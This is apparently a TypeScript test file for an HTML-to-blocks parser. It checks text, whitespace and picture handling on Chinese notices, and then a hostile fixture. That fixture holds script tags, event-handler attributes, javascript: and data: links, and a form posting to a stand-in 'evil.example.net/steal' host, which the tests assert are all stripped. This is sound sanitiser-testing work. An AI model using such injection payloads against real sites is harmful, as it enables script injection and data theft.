/*
 * Feeds pieces of HTML to `parseHtml` and checks the blocks that come back, first for ordinary
 * text and then for one text full of things that must leave nothing behind. Where structure
 * matters the block tree itself is compared; where blanks, line breaks or dropped content matter,
 * `texts` first reduces the tree to one string per text block. The hostile text is parsed once,
 * and its tests read that shared result without changing it.
 */
import { type Block, parseHtml } from './parseHtml';

const FILES = 'https://files.example.com';
const TEXT_URL = `${FILES}/files/notices/water.html`;
const options = { baseUrl: TEXT_URL, pictureOrigins: [FILES] };

/** The text of every text block, in order, lists flattened. */
function texts(blocks: Block[]): string[] {
  return blocks.flatMap((block) => {
    // Runs are joined with nothing between them, so a blank lost or doubled where two elements
    // meet shows up in the string.
    if (block.kind === 'text') return [block.runs.map((run) => run.text).join('')];
    if (block.kind === 'list') return block.items.flatMap(texts);
    return [];
  });
}

describe('parseHtml', () => {
  it('reads headings, paragraphs, marks, lists, a picture and a link into blocks', () => {
    const blocks = parseHtml(
      `<h2>停水通知</h2>
       <p>因管网检修，<strong>12月28日</strong> <em>全天</em> <u>停水</u>。</p>
       <ol><li>提前储水</li><li>关闭<b>水龙头</b></li></ol>
       <img src="covers/water.png" width="750" height="400" alt="示意图">
       <p>详见 <a href="https://www.example.com/a?b=1">说明</a></p>`,
      options,
    );
    // The blank between two marked words is a plain run of its own, because a run ends wherever
    // the look changes.
    expect(blocks).toEqual([
      { kind: 'text', tag: 'h2', runs: [{ text: '停水通知' }] },
      {
        kind: 'text',
        tag: 'p',
        runs: [
          { text: '因管网检修，' },
          { text: '12月28日', isBold: true },
          { text: ' ' },
          { text: '全天', isItalic: true },
          { text: ' ' },
          { text: '停水', isUnderlined: true },
          { text: '。' },
        ],
      },
      {
        kind: 'list',
        isOrdered: true,
        items: [
          [{ kind: 'text', tag: 'li', runs: [{ text: '提前储水' }] }],
          [{ kind: 'text', tag: 'li', runs: [{ text: '关闭' }, { text: '水龙头', isBold: true }] }],
        ],
      },
      {
        kind: 'picture',
        src: `${FILES}/files/notices/covers/water.png`,
        alt: '示意图',
        width: 750,
        height: 400,
      },
      {
        kind: 'text',
        tag: 'p',
        runs: [{ text: '详见 ' }, { text: '说明', href: 'https://www.example.com/a?b=1' }],
      },
    ]);
  });

  // In the second case `a ` ends in a blank, so ` b` loses its leading one, while ` c` follows `b`
  // and keeps its own. The non-breaking space survives because it is not among the characters that
  // collapse.
  it.each([
    ['blanks and line breaks collapse to one blank', '<p>  a \n\n  b\t c  </p>', ['a b c']],
    ['a blank across an element boundary is kept once', '<p>a <b> b</b> c</p>', ['a b c']],
    ['a line break drops the blanks around it', '<p>a  <br>  b</p>', ['a\nb']],
    ['blanks between blocks make no text', '<p>a</p>\n  \n<p>b</p>', ['a', 'b']],
    ['loose text is a block of its own', 'a<p>b</p>c', ['a', 'b', 'c']],
    ['an unknown block element still starts a block', '<div>a</div><div>b<span>c</span></div>', ['a', 'bc']],
    [
      'entities are read, markup in them is text',
      '<p>&lt;b&gt;x&lt;/b&gt; &amp;&nbsp;y</p>',
      ['<b>x</b> &\u00a0y'],
    ],
    ['nested lists keep their items', '<ul><li>a<ul><li>b</li></ul></li><li>c</li></ul>', ['a', 'b', 'c']],
  ])('collapsing: %s', (_, html, expected) => {
    expect(texts(parseHtml(html, options))).toEqual(expected);
  });

  it('keeps every line break and blank as written when asked to', () => {
    const html = '<p>第一条 定义\r\n1.1  本应用\n\n第二条 其他\n</p>\n';
    // `\r\n` becomes `\n` and the double blank stays. The line break before `</p>` belongs to the
    // open block and is kept; the one after it finds no open block and is dropped.
    expect(texts(parseHtml(html, { whiteSpace: 'preserveLineBreaks' }))).toEqual([
      '第一条 定义\n1.1  本应用\n\n第二条 其他\n',
    ]);
  });

  it('takes the size of a picture only when both width and height are whole numbers', () => {
    // `100%` is not a whole number, and the valid height goes with it, since one side alone gives
    // no ratio to draw by.
    const [picture] = parseHtml(`<img src="${FILES}/a.png" width="100%" height="20">`, options);
    expect(picture).toEqual({ kind: 'picture', src: `${FILES}/a.png`, alt: '' });
  });
});

describe('parseHtml with a hostile text', () => {
  // The script inside the svg closes before 矢量 is read, so dropping has to count nested elements
  // and not stop at the first closing tag.
  const hostile = `
    <script>window.ran = true</script>
    <style>p { background: url(https://tracker.example.net/s.png) }</style>
    <p onclick="window.ran = true" style="background:url(https://tracker.example.net/p.png)">正文</p>
    <iframe src="https://evil.example.net/"><p>框内</p></iframe>
    <form action="https://evil.example.net/steal"><input name="pw"><button>提交</button></form>
    <object data="https://evil.example.net/x.swf"><embed src="https://evil.example.net/y.swf"></object>
    <svg><script>window.ran = true</script><text>矢量</text></svg>
    <p><a href="javascript:window.ran=true">脚本链接</a> <a href="data:text/html,<script>1</script>">数据链接</a>
       <a href=" JaVaScRiPt:alert(1)">大小写</a> <a href="https://a@evil.example.net/">用户名</a>
       <a href="https://www.example.com/x" onmouseover="window.ran = true">正常链接</a></p>
    <img src="https://tracker.example.net/pixel.gif" width="1" height="1">
    <img src="//tracker.example.net/pixel.gif">
    <img src="data:image/png;base64,AAAA">
    <img src="${FILES}/ok.png" onerror="window.ran = true">`;

  const blocks = parseHtml(hostile, options);

  it('keeps the harmless text and drops what runs, styles, embeds or asks for input', () => {
    expect(texts(blocks)).toEqual(['正文', '脚本链接 数据链接 大小写 用户名 正常链接']);
  });

  it('links only plain http(s) addresses', () => {
    // Looks at top-level text blocks only, which is enough here because the hostile text holds no
    // list.
    const runs = blocks.flatMap((block) => (block.kind === 'text' ? block.runs : []));
    expect(runs.filter((run) => run.href).map((run) => [run.text, run.href])).toEqual([
      ['正常链接', 'https://www.example.com/x'],
    ]);
  });

  it('loads pictures from the file host only', () => {
    // The two tracker pictures fail on their origin, the second after taking its scheme from the
    // base; the `data:` one already fails as an address.
    expect(blocks.filter((block) => block.kind === 'picture')).toEqual([
      { kind: 'picture', src: `${FILES}/ok.png`, alt: '' },
    ]);
  });
});
